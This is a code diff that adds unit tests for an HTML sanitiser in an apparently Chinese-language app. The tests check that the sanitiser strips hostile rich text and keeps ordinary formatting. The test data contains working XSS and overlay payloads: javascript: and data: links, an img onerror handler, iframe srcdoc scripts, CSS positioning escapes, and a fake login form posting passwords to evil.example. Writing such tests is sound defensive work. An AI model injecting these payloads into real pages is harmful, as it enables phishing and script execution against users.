@@ -60,6 +60,68 @@ describe('sanitising rich text', () => {
   })
 })
 
+// Each leaves nothing that could act, pass for the app's own controls or lie over the app.
+describe('one sanitiser setting for every rich text', () => {
+  const CONTROLS = 'form, input, button, select, textarea, option, iframe, frame, object, embed, style, dialog, script'
+
+  function shown(html: string): HTMLElement {
+    const root = document.createElement('div')
+    root.innerHTML = sanitizeHtml(html)
+    return root
+  }
+
+  it.each([
+    ['a login form with a password input', '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="pw"><button type="submit">登录</button></form>', '请重新登录'],
+    ['a select and a text area', '<select><option>一</option></select><textarea>备注</textarea>', '备注'],
+    ['an overlay fixed over the page', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">系统维护</div>', '系统维护'],
+    ['a sticky banner', '<p style="color:red; position: sticky; top:0">置顶</p>', '置顶'],
+    ['an absolute box in capitals, important', '<div style="POSITION:ABSOLUTE !important;top:0">盖住</div>', '盖住'],
+    ['a position hidden behind an escape', '<div style="posi\\74ion: fixed">转义</div>', '转义'],
+    ['a position split by a comment', '<div style="position/**/: fixed">注释</div>', '注释'],
+    ["the app's own full-screen class", '<div class="qd-splash van-overlay">类名</div>', '类名'],
+    ['a style sheet', '<style>.qd-app{display:none}</style><p>样式</p>', '样式'],
+    ['an open dialog', '<dialog open>对话框</dialog>', '对话框'],
+    ['a frame', '<iframe srcdoc="<script>parent.x=1</script>"></iframe><p>框</p>', '框'],
+    ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>插件</p>', '插件'],
+    ['a script address link', '<a href="javascript:window.__qdHostile=1">点我</a>', '点我'],
+    ['a data address link', '<a href="data:text/html,<script>alert(1)</script>">数据</a>', '数据'],
+    ['a link that opens a new window', '<a href="https://e.example.com" target="_blank">新窗口</a>', '新窗口'],
+    ['a picture that runs code when it fails', '<img src="x" onerror="window.__qdHostile=1"><p>图</p>', '图'],
+  ])('%s', (_name, payload, text) => {
+    const root = shown(payload)
+    expect(root.querySelectorAll(CONTROLS)).toHaveLength(0)
+    expect(root.querySelectorAll('[class], [target], [srcdoc], [onerror], [action]')).toHaveLength(0)
+    expect(root.innerHTML).not.toMatch(/fixed|sticky|absolute|\\7[34]|javascript:|data:/i)
+    for (const a of root.querySelectorAll('a[href]')) expect(a.getAttribute('href')).toMatch(/^https:\/\//)
+    expect(root.textContent).toContain(text)
+    root.querySelectorAll('*').forEach((el) => (el as HTMLElement).click())
+    expect(window.__qdHostile).toBeUndefined()
+  })
+
+  it.each([
+    ['a table', '<table><tbody><tr><th>型号</th><td>SY75</td></tr></tbody></table>', 'table td', 'SY75'],
+    ['bold and strong', '<p><b>加粗</b><strong>强调</strong></p>', 'strong', '强调'],
+    ['a picture', '<img src="https://cdn.example.com/a.png" alt="图" width="300">', 'img[src="https://cdn.example.com/a.png"][width="300"]', ''],
+    ['a colour', '<span style="color: rgb(255, 0, 0); font-size: 18px">红字</span>', 'span[style*="color"][style*="font-size"]', '红字'],
+    ['a position that keeps the text in place', '<span style="position: relative; color: blue">蓝字</span>', 'span[style*="relative"][style*="color"]', '蓝字'],
+    ['a web link', '<a href="https://e.example.com/a?b=1">网页</a>', 'a[href="https://e.example.com/a?b=1"]', '网页'],
+    ['an in-app link', '<a href="/pages/notice/index">消息</a>', 'a[href="/pages/notice/index"]', '消息'],
+    ['lists and line breaks', '<ul><li>一</li><li>二<br>三</li></ul>', 'ul li br', ''],
+  ])('keeps %s', (_name, html, selector, text) => {
+    const root = shown(html)
+    const el = root.querySelector(selector)
+    expect(el).not.toBeNull()
+    expect(root.textContent).toContain(text)
+  })
+
+  it('takes only the positioning out of a style and keeps the rest', () => {
+    const span = shown('<span style="color: red; position: fixed; font-weight: bold">字</span>').querySelector('span')!
+    expect(span.style.color).toBe('red')
+    expect(span.style.fontWeight).toBe('bold')
+    expect(span.getAttribute('style')).not.toMatch(/position/)
+  })
+})
+
 describe('news article screen', () => {
   it('shows the article formatted, retitles the bar, and runs nothing from the content', async () => {
     article.reply = { code: 0, kelNews: { title: '行业快讯', createTime: '2025-06-20 10:30:00', content: HOSTILE } }
